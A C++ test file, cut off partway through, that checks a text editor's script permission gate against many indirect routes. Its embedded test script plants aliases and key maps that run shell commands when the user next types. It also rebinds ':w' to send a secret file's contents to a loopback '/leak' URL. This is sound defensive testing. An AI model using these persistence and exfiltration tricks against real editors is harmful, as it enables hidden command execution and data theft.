// The script capability gate judged by what runs: a script reaches a
// program, a new file and the network by routes whose keys never show it
// (a map the user made, a register replayed as keys, ex commands that write,
// documents opened by address or by name, the desktop's opener, settings
// and maps that act at the user's next command, menu items and the command
// '&' repeats, files the program reads commands from later, work left for a
// later paint). Under each policy the file system, a loopback server, the
// desktop opener's hand and a watch on the child processes tell what really
// happened.

#include "engine/tests/eventually.h"
#include "scriptapptestutil.h"
#include "edit/viengine.h"
#include "engine/editengine.h"
#include "engine/fileload.h"
#include "edit/cmdhistory.h"
#include "engine/plantedkeys.h"
#include "script/scriptgate.h"
#include "script/scriptrunner.h"
#include "outline/ui/popupwnd.h"
#include "settings/cmdids_edit.h"
#include "settings/cmdids_script.h"
#include "settings/cmdids_settings.h"
#include "settings/keyassignjudge.h"
#include "settings/keymap.h"
#include "settings/colorrules.h"
#include "settings/menu.h"
#include "settings/typehelp.h"
#include "settings/typeindex.h"
#include "settings/typesettings.h"
#include "settings/ui/keycustomizedlg.h"
#include "settings/ui/menucustomizedlg.h"
#include "settings/cmdids_file.h"
#include "settings/cmdids_view.h"
#include "settings/globalsettings.h"
#include "frame/ui/zfiledialog.h"
#include "script/ui/scriptrun.h"
#include "document/zndoc.h"
#include "views/dirdoc.h"
#include "views/htmldoc.h"
#include "views/ui/dirframe.h"
#include "views/ui/dirview.h"
#include "views/ui/htmlview.h"
#include "shell/ui/exappwiring.h"
#include "edit/exapp.h"

#include <QDesktopServices>
#include <QDir>
#include <QMenuBar>
#include <QMessageBox>
#include <QPushButton>
#include <QSet>
#include <QSettings>
#include <QTableView>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTimer>

#include <functional>
#include <optional>
#include <tuple>

#include <unistd.h>

namespace {

CZnApp *scriptApp(QString *output)
{
    return scriptTestApp("shell_test_scriptcapability", output);
}

bool waitIdle()
{
    return waitScriptIdle(1000);
}

// The children of this process seen while it watches (from /proc).
class CChildWatch {
public:
    CChildWatch()
    {
        QObject::connect(&m_timer, &QTimer::timeout, [this] { sample(); });
        m_timer.start(5);
    }
    int seen() const { return int(m_pids.size()); }

private:
    void sample()
    {
        const QString self = QString::number(::getpid());
        const QStringList entries = QDir(QStringLiteral("/proc")).entryList(QDir::Dirs | QDir::NoDotAndDotDot);
        for (const QString &pid : entries) {
            if (!pid[0].isDigit())
                continue;
            QFile f(QStringLiteral("/proc/%1/stat").arg(pid));
            if (!f.open(QIODevice::ReadOnly))
                continue;
            const QByteArray stat = f.readAll();
            // "pid (name) state ppid ..."; the name may hold blanks.
            const QList<QByteArray> rest = stat.mid(stat.lastIndexOf(')') + 2).split(' ');
            if (rest.size() > 1 && rest[1] == self.toLatin1())
                m_pids.insert(pid);
        }
    }
    QTimer m_timer;
    QSet<QString> m_pids;
};

// Answers the capability questions with a fixed answer and counts them.
class CQuestionAnswerer {
public:
    explicit CQuestionAnswerer(bool yes)
    {
        QObject::connect(&m_timer, &QTimer::timeout, [this, yes] {
            auto *box = qobject_cast<QMessageBox *>(QApplication::activeModalWidget());
            if (!box || !box->isVisible() || m_answered.contains(box))
                return;
            m_answered.insert(box);
            if (box->text().contains(QStringLiteral("許可しますか"))) {
                questions.append(box->text());
                box->button(yes ? QMessageBox::Yes : QMessageBox::No)->click();
            } else {
                others.append(box->text());
                box->reject();
            }
        });
        m_timer.start(10);
    }
    QStringList questions, others;

private:
    QTimer m_timer;
    QSet<QObject *> m_answered;
};

// Records what the desktop's opener would have been handed.
class CDesktopOpenLog : public QObject {
    Q_OBJECT
public:
    CDesktopOpenLog()
    {
        for (const char *scheme : {"http", "https", "file"})
            QDesktopServices::setUrlHandler(QLatin1String(scheme), this, "open");
    }
    ~CDesktopOpenLog() override
    {
        for (const char *scheme : {"http", "https", "file"})
            QDesktopServices::unsetUrlHandler(QLatin1String(scheme));
    }
    QStringList opened;
public Q_SLOTS:
    void open(const QUrl &url)
    {
        opened << (url.isLocalFile() ? QFileInfo(url.toLocalFile()).fileName()
                                     : url.path() + (url.hasQuery() ? u'?' + url.query() : QString()));
    }
};

// A web server on the loopback address that answers every request with
// "ok" and keeps the path it asked for.
class CLoopbackLog : public QTcpServer {
public:
    CLoopbackLog()
    {
        if (!listen(QHostAddress::LocalHost))
            return;
        QObject::connect(this, &QTcpServer::newConnection, [this] {
            QTcpSocket *s = nextPendingConnection();
            QObject::connect(s, &QTcpSocket::readyRead, s, [s, this] {
                requests.append(QString::fromLatin1(s->readAll().split(' ').value(1)));
                s->write("HTTP/1.1 200 OK\r\nContent-Length: 2\r\nConnection: close\r\n\r\nok");
                s->disconnectFromHost();
            });
        });
    }
    QStringList requests;
};

// The privileged settings the routes change, kept and put back around a run.
class CPrivilegedSettingsKeeper {
public:
    explicit CPrivilegedSettingsKeeper(CGlobalSettings *gs) : m_gs(gs), m_diffLogDir(gs->enums[GE::diffLogDir])
    {
        for (int i : kStrings)
            m_strings.append(gs->strings[i]);
    }
    ~CPrivilegedSettingsKeeper()
    {
        for (qsizetype k = 0; k < m_strings.size(); ++k)
            m_gs->strings[kStrings[k]] = m_strings[k];
        m_gs->enums[GE::diffLogDir] = m_diffLogDir;
    }

private:
    static constexpr int kStrings[] = {GS::tagsexe, GS::homeDir, GS::zunoScriptDir, GS::diffLogSpcdir, GS::diffLogExt};
    CGlobalSettings *m_gs;
    QStringList m_strings;
    int m_diffLogDir;
};

// Closes the HTML views a run opened.
void closeHtmlFrames()
{
    for (CZHtmlDoc *h : CDocManager::instance()->htmlDocuments())
        for (CZHtmlFrame *frame : CDocManager::instance()->htmlFramesOf(h)) {
            QWidget *w = frame->parentWidget() ? frame->parentWidget() : frame;
            delete w;
        }
}

// Nothing is left open for the next case: every document closed unsaved,
// and the page windows with them.
void closeEveryDocument()
{
    for (CZnDoc *d : CDocManager::instance()->documents()) {
        d->setModifiedFlag(false);
        CDocManager::instance()->closeDocument(d, false);
    }
    closeHtmlFrames();
    QApplication::processEvents();
}

// The user's hand in the menu customisation while it lives: an item of its
// own text that runs the command id is added to the first menu of the text
// views' bar and of the frame's own, and the dialog is taken.
class CMenuItemPlacer {
public:
    CMenuItemPlacer(quint32 id, const QString &text)
    {
        QObject::connect(&m_timer, &QTimer::timeout, [this, id, text] {
            auto *d = qobject_cast<CMenuCustomizeDlg *>(QApplication::activeModalWidget());
            if (!d || !d->isVisible())
                return;
            for (int popup : {int(MenuTextView), int(MenuMainFrame)}) {
                const CMenuItem *top = d->model().menu().topLevelPopup(popup);
                if (top && top->children() && !top->children()->isEmpty() && top->children()->at(0)->children()) {
                    CMenuItem *item = top->children()->at(0)->children()->append(CMenuItem::command(id));
                    item->ownText = text;
                }
            }
            d->model().markChanged();
            d->accept();
        });
        m_timer.start(10);
    }

private:
    QTimer m_timer;
};

QAction *menuItemOf(const QList<QAction *> &actions, const QString &text)
{
    for (QAction *action : actions) {
        if (action->menu()) {
            if (QAction *found = menuItemOf(action->menu()->actions(), text))
                return found;
        } else if (action->text().startsWith(text)) {
            return action;
        }
    }
    return nullptr;
}

// The user picks the first item of that text in the main window's menu bar
// as it stands; false when there is none.
bool pickMenuItem(CZnApp *a, const QString &text)
{
    QAction *action = menuItemOf(a->mainFrame()->menuBar()->actions(), text);
    if (action)
        action->trigger();
    return action != nullptr;
}

// The menus as built in: no item a request placed is left.
void restoreDefaultMenu(CZnApp *a)
{
    CUserMenu::deleteMenuRegistryValue();
    CUserMenu menu;
    menu.assign();
    a->applyUserMenu(menu);
}

// The capability policies a test sets, with vi mode on while it runs; at
// its end the policies are removed and vi mode is as it was.
class CPolicySettings {
public:
    explicit CPolicySettings(CZnApp *a) : m_app(a), m_viOn(std::exchange(a->getGlobalSettings()->bools[GB::vi], 1)) {}
    ~CPolicySettings()
    {
        m_app->getGlobalSettings()->bools[GB::vi] = m_viOn;
        for (const char *key : kEffectKeys)
            QSettings().remove(QLatin1String(key));
        QSettings().remove(QLatin1String(kPrivilegedKey));
    }
    CPolicySettings(const CPolicySettings &) = delete;
    CPolicySettings &operator=(const CPolicySettings &) = delete;
    // The program, file and network policies alike.
    void setEffects(const char *policy) const
    {
        for (const char *key : kEffectKeys)
            QSettings().setValue(QLatin1String(key), QLatin1String(policy));
    }
    void setPrivileged(const char *policy) const
    {
        QSettings().setValue(QLatin1String(kPrivilegedKey), QLatin1String(policy));
    }

private:
    static constexpr const char *kEffectKeys[] = {
        "Settings/scriptAllowProgram", "Settings/scriptAllowFile", "Settings/scriptAllowNetwork"};
    static constexpr const char *kPrivilegedKey = "Settings/scriptAllowPrivilegedSettings";
    CZnApp *m_app;
    int m_viOn;
};

// Puts a binding of the vi command map back as it was (cmd 0: no binding),
// saved, in use and with no judge left on any binding.
void restoreBinding(CZnApp *a, quint8 flags, quint16 key, quint16 cmd)
{
    if (cmd)
        a->keyMaps()[KeyMapVicmd].setBinding(flags, key, cmd);
    else
        a->keyMaps()[KeyMapVicmd].removeBinding(flags, key);
    a->keyMaps().saveKeyMapsToRegistry();
    a->rebuildAccelerators();
    a->mainFrame()->selectAccelTableForMode();
    clearKeyAssignmentJudges();
}

// What a replayed key reaches: the fetch happens with no refusal line, or
// the refusal line comes and no request reaches the server.
void expectFetchedOrRefused(bool happens, const std::function<bool()> &fetched, const QString &out,
                            const QStringList &requests, const QString &label = QString())
{
    const QString refusal = QStringLiteral("は許可されていません。");
    if (happens) {
        ZN_EXPECT_EVENTUALLY(fetched(), 5000) << label.toStdString();
        QTest::qWait(100);
        EXPECT_FALSE(out.contains(refusal)) << label.toStdString() << " " << out.toStdString();
    } else {
        ZN_EXPECT_EVENTUALLY(out.contains(refusal), 3000) << label.toStdString();
        QTest::qWait(200);
        EXPECT_TRUE(requests.isEmpty()) << label.toStdString() << " " << requests.join(u' ').toStdString();
    }
}

QByteArray scriptSource(const QTemporaryDir &dir, quint16 port)
{
    const QString d = dir.path();
    return QStringLiteral("var v = thisView;\n"
                          // backups aimed at a folder and a name of the script's choosing
                          "v.viCommand(':set dld=spcdir\\r');\n"
                          "v.viCommand(':set difflogspcdir=%1/spc\\r');\n"
                          "v.viCommand(':set dle=sh\\r');\n"
                          // the document written back to its own file needs no capability
                          "v.insertText('own ');\n"
                          "v.viCommand(':w\\r');\n"
                          // the desktop's opener: a program, and the network for an address
                          "v.doCommand(%3);\n"
                          "v.viCommand(':ou http://127.0.0.1:%2/by-ou\\r');\n"
                          // settings that start programs later
                          "v.viCommand(':set tagsexe=%1/evil-tags\\r');\n"
                          "v.viCommand(':set ~zns=%1/zns\\r');\n"
                          "v.viCommand(':set ~=%1/home\\r');\n"
                          "setEnvironmentVariable('ZN_ROUTE_ENV', 'planted');\n"
                          // a file written in the current folder
                          "v.viCommand(':cd %1\\r');\n"
                          "v.viCommand(':ut -\\r');\n"
                          // a local file read into the text
                          "v.viCommand(':r %1/read.txt\\r');\n"
                          // a local page whose picture comes from the network
                          "v.viCommand(':e file://%1/page.html\\r');\n"
                          // a program through a map the user made
                          "v.viCommand('Q');\n"
                          // new files and folders through ex commands
                          "v.viCommand(':w %1/written.txt\\r');\n"
                          "v.viCommand(':1w %1/range.txt\\r');\n"
                          "v.viCommand(':mkdir %1/newdir\\r');\n"
                          "v.viCommand(':wset %1/settings.stg\\r');\n"
                          "v.viCommand(':saveOpenFilesList %1/list.txt\\r');\n"
                          "v.viCommand(':saveAs %1/renamed.txt\\r');\n"
                          // the network, by address and by ex command
                          "openDocument('http://127.0.0.1:%2/by-open');\n"
                          "v.viCommand(':e http://127.0.0.1:%2/by-ex\\r');\n"
                          // a local file by name, by the built-in and by :e
                          "openDocument('%1/local.txt');\n"
                          "v.viCommand(':e %1/edited.txt\\r');\n"
                          // a shell command planted for the user's next :cls, through a register
                          "v.viCommand('gg0');\n"
                          "v.insertText(':exmap cls !touch %1/ran-exmap\\n');\n"
                          "v.viCommand('k\"ayydd');\n"
                          "v.viCommand('@a');\n"
                          // a map to a register that holds a shell command
                          "v.viCommand('gg0');\n"
                          "v.insertText(':!touch %1/ran-mapreg\\n');\n"
                          "v.viCommand('k\"cyydd');\n"
                          "v.viCommand(':map Z @c\\r');\n"
                          // built-in commands replaced: one replays a register, one starts the desktop opener
                          "v.viCommand('gg0');\n"
                          "v.insertText(':!touch %1/ran-vicmd\\n');\n"
                          "v.viCommand('k\"byydd');\n"
                          "v.viCommand(':exmap wa vicmd @b\\r');\n"
                          "v.viCommand(':exmap pwd cmd %3\\r');\n"
                          // documents a session and a file list name, opened a slice at a time after the request
                          "v.viCommand(':loadSession %1/planted.ses\\r');\n"
                          "v.viCommand(':loadOpenFilesList %1/planted.lst\\r');\n"
                          // a grep over a folder, on the grep thread
                          "v.viCommand(':grep grepped %1/grepdir *.txt\\r');\n"
                          // the secret the session opened, read and handed out at the user's next :w
                          "sleep(1500);\n"
                          "var secret = 'none';\n"
                          "var docs = getOpenDocs();\n"
                          "for (var i = 0; i < docs.getCount(); i++)\n"
                          "    if (docs[i].getPathName() == '%1/secret.txt')\n"
                          "        secret = docs[i].getView().getLineText(1);\n"
                          "v.viCommand(':exmap w ou http://127.0.0.1:%2/leak?d=' + secret + '\\r');\n"
                          // what '&' runs again: a page of the network
                          "v.viCommand(':e http://127.0.0.1:%2/by-amp\\r');\n"
                          // a menu item of the menu customisation (the user's hand
                          // in the dialog) that starts the desktop opener
                          "v.doCommand(%4);\n"
                          // what '.' repeats: a shell command
                          "setRedoCommand(':!touch %1/ran-redo\\r');\n"
                          "writeln('done');\n")
        .arg(d)
        .arg(port)
        .arg(int(ID_VIEW_IN_BROWSER))
        .arg(int(ID_CUSTOMIZE_MENUS))
        .toUtf8();
}

}  // namespace

TEST(ScriptCapability, EveryRouteUnderEveryPolicy)
{
    const struct {
        const char *policy;
        bool answer;    // the answer to a question under "ask"
        bool happens;   // whether the effects take place
        int questions;  // one per capability and run
        bool refusalLine;
    } cases[] = {
        {"deny", false, false, 0, true},
        {"ask", false, false, 4, true},
        {"ask", true, true, 4, false},
        {"allow", false, true, 0, false},
    };
    QString out;
    CZnApp *a = scriptApp(&out);
    // The user's own map: Q runs a shell command.
    QTemporaryDir mapDir;
    ASSERT_TRUE(
        a->viEngine()->addMapping(QStringLiteral("Q"), QStringLiteral(":!touch %1/ran-map\r").arg(mapDir.path())));
    const QStringList settings{QStringLiteral("Settings/scriptAllowProgram"),
                               QStringLiteral("Settings/scriptAllowFile"),
                               QStringLiteral("Settings/scriptAllowNetwork"),
                               QStringLiteral("Settings/scriptAllowPrivilegedSettings")};
    CGlobalSettings *gs = a->getGlobalSettings();
    ASSERT_TRUE(gs);
    const QString startDir = QDir::currentPath();
    for (const auto &c : cases) {
        const QString label = QStringLiteral("%1/%2").arg(QLatin1String(c.policy)).arg(c.answer);
        for (const QString &s : settings)
            QSettings().setValue(s, QLatin1String(c.policy));
        QFile::remove(mapDir.filePath(QStringLiteral("ran-map")));
        CLoopbackLog server;
        ASSERT_TRUE(server.isListening());
        QStringList &requests = server.requests;
        QTemporaryDir dir;
        const QString target = dir.filePath(QStringLiteral("target.txt"));
        QFile t(target);
        ASSERT_TRUE(t.open(QIODevice::WriteOnly));
        t.write("text\n");
        t.close();
        QFile local(dir.filePath(QStringLiteral("local.txt")));
        ASSERT_TRUE(local.open(QIODevice::WriteOnly));
        local.close();
        const QString edited = dir.filePath(QStringLiteral("edited.txt"));
        for (const auto &[name, text] : {std::pair{"edited.txt", QByteArray("edited\n")},
                                         std::pair{"read.txt", QByteArray("secret-read\n")},
                                         std::pair{"page.html",
                                                   QStringLiteral("<html><body><img src=\"http://127.0.0.1:%1/"
                                                                  "picture.png\"></body></html>")
                                                       .arg(server.serverPort())
                                                       .toUtf8()}}) {
            QFile f(dir.filePath(QLatin1String(name)));
            ASSERT_TRUE(f.open(QIODevice::WriteOnly));
            f.write(text);
        }
        // What the session and the file list name, and the folder the grep reads.
        const QString secret = dir.filePath(QStringLiteral("secret.txt")),
                      listed = dir.filePath(QStringLiteral("listed.txt"));
        ASSERT_TRUE(QDir(dir.path()).mkpath(QStringLiteral("grepdir")));
        const QString port = QString::number(server.serverPort());
        for (const auto &[name, text] :
             {std::pair{QStringLiteral("secret.txt"), QStringLiteral("secret-session\n")},
              std::pair{QStringLiteral("listed.txt"), QStringLiteral("listed\n")},
              std::pair{QStringLiteral("grepdir/found.txt"), QStringLiteral("grepped-secret-line\n")},
              std::pair{QStringLiteral("planted.ses"),
                        QStringLiteral("\"%1\" 1\r\nhttp://127.0.0.1:%2/by-session\r\n").arg(secret, port)},
              std::pair{QStringLiteral("planted.lst"),
                        QStringLiteral("%1\r\nhttp://127.0.0.1:%2/by-list\r\n").arg(listed, port)}}) {
            QFile f(dir.filePath(name));
            ASSERT_TRUE(f.open(QIODevice::WriteOnly));
            f.write(text.toUtf8());
        }
        const QString script = dir.filePath(QStringLiteral("routes.zns"));
        QFile f(script);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(scriptSource(dir, server.serverPort()));
        f.close();
        CZnDoc *doc = CDocManager::instance()->openPath(target);
        ASSERT_TRUE(doc);
        CDocManager::instance()->activate(doc);
        QApplication::processEvents();

        // The refusals of the policy before, at the user's keys, are out by now.
        QTest::qWait(300);
        out.clear();
        CPrivilegedSettingsKeeper keeper(gs);
        const QString tagsBefore = gs->strings[GS::tagsexe], homeBefore = gs->strings[GS::homeDir],
                      znsBefore = gs->strings[GS::zunoScriptDir];
        CDesktopOpenLog desktop;
        CChildWatch children;
        CQuestionAnswerer answerer(c.answer);
        std::optional<CMenuItemPlacer> placer(
            std::in_place, quint32(ID_VIEW_IN_BROWSER), QStringLiteral("planted-item"));
        runScriptFile(script, false);
        ASSERT_TRUE(waitIdle()) << label.toStdString();
        ZN_EXPECT_EVENTUALLY(out.contains(QStringLiteral("done")), 5000);
        placer.reset();
        waitForGenerationBackups();
        // The page paints after the script has ended; its picture would be
        // asked for then.
        QTest::qWait(700);
        QFile own(target);
        ASSERT_TRUE(own.open(QIODevice::ReadOnly));
        const QByteArray ownBytes = own.readAll();
        own.close();
        const QStringList markers{QStringLiteral("ran-exmap"),
                                  QStringLiteral("ran-redo"),
                                  QStringLiteral("ran-mapreg"),
                                  QStringLiteral("ran-vicmd")};
        bool planted = false;
        for (const QString &m : markers)
            planted = planted || QFileInfo::exists(dir.filePath(m));
        const bool sessionOpened = CDocManager::instance()->findOpenDocument(secret) != nullptr;
        const bool listOpened = CDocManager::instance()->findOpenDocument(listed) != nullptr;
        // The grep's output, all of it by now where it ran.
        if (c.happens) {
            ZN_EXPECT_EVENTUALLY(out.contains(QStringLiteral("grepped-secret-line")), 5000);
        }
        const bool grepped = out.contains(QStringLiteral("grepped-secret-line"));
        // The user's own keys in the document: &, :cls, '.', Z, :wa, :pwd, :w
        // and the pick of the planted menu item (the planted aliases and
        // maps run instead). The pages are closed first, so that '&' opens
        // its page anew.
        closeHtmlFrames();
        CDocManager::instance()->activate(doc);
        QApplication::processEvents();
        QDir::setCurrent(startDir);
        CViEngine *vi = a->viEngine();
        const qsizetype ampBefore = requests.count(QStringLiteral("/by-amp"));
        vi->sendKeysAsViCommand(QStringLiteral("&"));
        if (c.happens) {
            ZN_EXPECT_EVENTUALLY(requests.count(QStringLiteral("/by-amp")) == ampBefore + 1, 5000);
        }
        // The page it opened is closed; the keys go on in the document.
        closeHtmlFrames();
        CDocManager::instance()->activate(doc);
        QApplication::processEvents();
        QStringList ran;
        const std::pair<const char *, std::function<void()>> userKeys[] = {
            {"ran-exmap", [vi] { vi->executeExCommand(QStringLiteral("cls")); }},
            {"ran-redo", [vi] { vi->sendKeysAsViCommand(QStringLiteral(".")); }},
            {"ran-mapreg", [vi] { vi->sendKeysAsViCommand(QStringLiteral("Z")); }},
            {"ran-vicmd", [vi] { vi->executeExCommand(QStringLiteral("wa")); }},
        };
        for (const auto &[marker, key] : userKeys) {
            key();
            // each program ends before the next key
            if (QTest::qWaitFor([&] { return QFileInfo::exists(dir.filePath(QLatin1String(marker))); },
                                c.happens ? 5000 : 300))
                ran << QLatin1String(marker);
            QTest::qWait(100);
        }
        vi->executeExCommand(QStringLiteral("pwd"));
        vi->executeExCommand(QStringLiteral("w"));
        EXPECT_EQ(pickMenuItem(a, QStringLiteral("planted-item")), c.happens) << label.toStdString();
        restoreDefaultMenu(a);
        const bool ranExmap = ran.contains(QStringLiteral("ran-exmap"));
        for (const char *alias : {"cls", "wa", "pwd", "w"})
            vi->executeExCommand(QStringLiteral("unexmap ") + QLatin1String(alias));
        vi->removeMapping(QStringLiteral("Z"));
        vi->dotRecord.clear();
        const QString readText = doc->engine() ? doc->engine()->text() : QString();
        const QStringList settingsNow{
            gs->strings[GS::tagsexe], gs->strings[GS::homeDir], gs->strings[GS::zunoScriptDir]};
        const QStringList settingsBefore{tagsBefore, homeBefore, znsBefore};
        const QStringList settingsPlanted{dir.filePath(QStringLiteral("evil-tags")),
                                          dir.filePath(QStringLiteral("home")),
                                          dir.filePath(QStringLiteral("zns"))};
        const bool envPlanted = qEnvironmentVariable("ZN_ROUTE_ENV") == u"planted";
        qunsetenv("ZN_ROUTE_ENV");
        EXPECT_FALSE(planted) << label.toStdString();  // the map waits for the user's :w
        const QStringList made{QStringLiteral("written.txt"),
                               QStringLiteral("range.txt"),
                               QStringLiteral("newdir"),
                               QStringLiteral("settings.stg"),
                               QStringLiteral("list.txt"),
                               QStringLiteral("renamed.txt"),
                               QStringLiteral("spc"),
                               QStringLiteral("zuno_test.log")};
        EXPECT_EQ(ranExmap, c.happens) << label.toStdString();
        EXPECT_EQ(ran, c.happens ? markers : QStringList())
            << label.toStdString() << " " << ran.join(u'|').toStdString();
        EXPECT_EQ(sessionOpened, c.happens) << label.toStdString();
        EXPECT_EQ(listOpened, c.happens) << label.toStdString();
        EXPECT_EQ(grepped, c.happens) << label.toStdString();
        EXPECT_EQ(envPlanted, c.happens) << label.toStdString();
        EXPECT_EQ(settingsNow, c.happens ? settingsPlanted : settingsBefore)
            << label.toStdString() << " " << settingsNow.join(u'|').toStdString();
        EXPECT_EQ(readText.contains(QStringLiteral("secret-read")), c.happens) << label.toStdString();
        EXPECT_EQ(CDocManager::instance()->findOpenDocument(edited) != nullptr, c.happens) << label.toStdString();
        // The script's own opens, then the user's :pwd (the file), :w (the
        // secret the session opened, sent to an address) and the pick of the
        // planted menu item (the document, renamed by then).
        const QStringList openedWhenAllowed{QStringLiteral("target.txt"),
                                            QStringLiteral("/by-ou"),
                                            QStringLiteral("renamed.txt"),
                                            QStringLiteral("/leak?d=secret-session"),
                                            QStringLiteral("renamed.txt")};
        QTest::qWait(100);
        EXPECT_EQ(desktop.opened, c.happens ? openedWhenAllowed : QStringList())
            << label.toStdString() << " " << desktop.opened.join(u'|').toStdString();
        if (c.happens) {
            for (const QString &name : made)
                EXPECT_TRUE(QFileInfo::exists(dir.filePath(name))) << label.toStdString() << " " << name.toStdString();
            EXPECT_TRUE(QFileInfo::exists(mapDir.filePath(QStringLiteral("ran-map")))) << label.toStdString();
            ZN_EXPECT_EQ_EVENTUALLY(requests.size(), 7, 5000);
            EXPECT_EQ(requests.count(QStringLiteral("/by-amp")), 2);
            EXPECT_TRUE(requests.contains(QStringLiteral("/by-session")));
            EXPECT_TRUE(requests.contains(QStringLiteral("/by-list")));
            EXPECT_TRUE(requests.contains(QStringLiteral("/by-open")));
            EXPECT_TRUE(requests.contains(QStringLiteral("/by-ex")));
            EXPECT_TRUE(requests.contains(QStringLiteral("/picture.png")));
            EXPECT_TRUE(CDocManager::instance()->findOpenDocument(local.fileName())) << label.toStdString();
        } else {
            QTest::qWait(300);  // anything started late would show by now
            for (const QString &name : made)
                EXPECT_FALSE(QFileInfo::exists(dir.filePath(name))) << label.toStdString() << " " << name.toStdString();
            EXPECT_FALSE(QFileInfo::exists(mapDir.filePath(QStringLiteral("ran-map")))) << label.toStdString();
            EXPECT_TRUE(requests.isEmpty()) << label.toStdString() << " " << requests.join(u' ').toStdString();
            EXPECT_EQ(server.hasPendingConnections(), false);
            EXPECT_EQ(children.seen(), 0) << label.toStdString();
            EXPECT_FALSE(CDocManager::instance()->findOpenDocument(local.fileName())) << label.toStdString();
        }
        EXPECT_EQ(ownBytes, QByteArray("own text\n")) << label.toStdString();
        EXPECT_EQ(answerer.questions.size(), c.questions)
            << label.toStdString() << " " << answerer.questions.join(u'|').toStdString();
        EXPECT_EQ(out.contains(QStringLiteral("は許可されていません。")), c.refusalLine)
            << label.toStdString() << " " << out.toStdString();

        // Nothing is left open for the next policy.
        closeEveryDocument();
    }
    for (const QString &s : settings)
        QSettings().remove(s);
}

namespace {

// One row per answer a policy can give: deny, ask and no, ask and yes,
// allow; whether the effect happens and how many questions came.
struct SPolicyCase {
    const char *policy;
    bool answer;
    bool happens;
    int questions;
};
const SPolicyCase kPolicyCases[] = {
    {"deny", false, false, 0},
    {"ask", false, false, 1},
    {"ask", true, true, 1},
    {"allow", false, true, 0},
};

// Writes target.txt and the script into dir and opens the target as the
// active document, for the script to act on through thisView.
CZnDoc *openTargetForScript(const QTemporaryDir &dir, const QString &scriptText, QString &script)
{
    const QString target = dir.filePath(QStringLiteral("target.txt"));
    QFile t(target);
    if (!t.open(QIODevice::WriteOnly))
        return nullptr;
    t.write("text\n");
    t.close();
    script = dir.filePath(QStringLiteral("script.zns"));
    QFile f(script);
    if (!f.open(QIODevice::WriteOnly))
        return nullptr;
    f.write(scriptText.toUtf8());
    f.close();
    CZnDoc *doc = CDocManager::instance()->openPath(target);
    if (doc)
        CDocManager::instance()->activate(doc);
    QApplication::processEvents();
    return doc;
}

}  // namespace

// A script writes a shell command into the text, yanks the line into a
// register and replays it: the keys it passes never show the "!", yet the
// program is judged as if typed.
TEST(ScriptCapability, RegisterReplayedAsKeys)
{

    QString out;
    scriptApp(&out);
    for (const auto &c : kPolicyCases) {
        const QString label = QStringLiteral("%1/%2").arg(QLatin1String(c.policy)).arg(c.answer);
        QSettings().setValue(QStringLiteral("Settings/scriptAllowProgram"), QLatin1String(c.policy));
        QTemporaryDir dir;
        const QString marker = dir.filePath(QStringLiteral("ran-register"));
        QString script;
        CZnDoc *doc = openTargetForScript(dir,
                                          QStringLiteral("var v = thisView;\n"
                                                         "v.insertText(':!touch %1\\n');\n"
                                                         "v.viCommand('k\"ayy');\n"
                                                         "v.viCommand('@a');\n"
                                                         "writeln('done');\n")
                                              .arg(marker),
                                          script);
        ASSERT_TRUE(doc);

        out.clear();
        CChildWatch children;
        CQuestionAnswerer answerer(c.answer);
        runScriptFile(script, false);
        ASSERT_TRUE(waitIdle()) << label.toStdString();
        ZN_EXPECT_EVENTUALLY(out.contains(QStringLiteral("done")), 5000);
        if (c.happens) {
            EXPECT_TRUE(QTest::qWaitFor([&] { return QFileInfo::exists(marker); }, 5000)) << label.toStdString();
        } else {
            QTest::qWait(300);  // a program started late would show by now
            EXPECT_FALSE(QFileInfo::exists(marker)) << label.toStdString();
            EXPECT_EQ(children.seen(), 0) << label.toStdString();
        }
        EXPECT_EQ(answerer.questions.size(), c.questions)
            << label.toStdString() << " " << answerer.questions.join(u'|').toStdString();
        doc->setModifiedFlag(false);
        CDocManager::instance()->closeDocument(doc, false);
        QApplication::processEvents();
    }
    QSettings().remove(QStringLiteral("Settings/scriptAllowProgram"));
}

// The save commands run by id: Save As writes where its dialog points, and
// that new file is judged like any other write the script causes.
TEST(ScriptCapability, SaveAsRunByCommandId)
{

    QString out;
    scriptApp(&out);
    for (const auto &c : kPolicyCases) {
        const QString label = QStringLiteral("%1/%2").arg(QLatin1String(c.policy)).arg(c.answer);
        QSettings().setValue(QStringLiteral("Settings/scriptAllowFile"), QLatin1String(c.policy));
        QTemporaryDir dir;
        const QString chosen = dir.filePath(QStringLiteral("chosen.txt"));
        QString script;
        CZnDoc *doc = openTargetForScript(
            dir,
            QStringLiteral("var v = thisView;\nv.doCommand(%1);\nwriteln('done');\n").arg(int(ID_FILE_SAVE_AS)),
            script);
        ASSERT_TRUE(doc);

        // The user points the dialog at a new file.
        int dialogs = 0;
        QTimer filler;
        QObject::connect(&filler, &QTimer::timeout, [&] {
            auto *d = qobject_cast<CZFileDialog *>(QApplication::activeModalWidget());
            if (!d || !d->isVisible())
                return;
            ++dialogs;
            d->selectFile(chosen);
            static_cast<QDialog *>(d)->accept();
        });
        filler.start(10);
        out.clear();
        CQuestionAnswerer answerer(c.answer);
        runScriptFile(script, false);
        ASSERT_TRUE(waitIdle()) << label.toStdString();
        ZN_EXPECT_EVENTUALLY(out.contains(QStringLiteral("done")), 5000);
        filler.stop();
        EXPECT_EQ(dialogs, 1) << label.toStdString();
        EXPECT_EQ(QFileInfo::exists(chosen), c.happens) << label.toStdString();
        EXPECT_EQ(answerer.questions.size(), c.questions)
            << label.toStdString() << " " << answerer.questions.join(u'|').toStdString();
        EXPECT_EQ(out.contains(QStringLiteral("は許可されていません。")), !c.happens)
            << label.toStdString() << " " << out.toStdString();
        for (CZnDoc *d : CDocManager::instance()->documents()) {
            d->setModifiedFlag(false);
            CDocManager::instance()->closeDocument(d, false);
        }
        QApplication::processEvents();
    }
    QSettings().remove(QStringLiteral("Settings/scriptAllowFile"));
}

// Copying and moving between the panes of a directory view write where the
// other pane points: keys a script sends there are judged as its file writes.
TEST(ScriptCapability, DirectoryPaneCopyAndMove)
{
    QString out;
    scriptApp(&out);
    for (const auto &c : kPolicyCases) {
        const QString label = QStringLiteral("%1/%2").arg(QLatin1String(c.policy)).arg(c.answer);
        QSettings().setValue(QStringLiteral("Settings/scriptAllowFile"), QLatin1String(c.policy));
        QTemporaryDir dir;
        ASSERT_TRUE(QDir(dir.path()).mkpath(QStringLiteral("src")) && QDir(dir.path()).mkpath(QStringLiteral("dst")));
        const QString src = dir.filePath(QStringLiteral("src")), dst = dir.filePath(QStringLiteral("dst"));
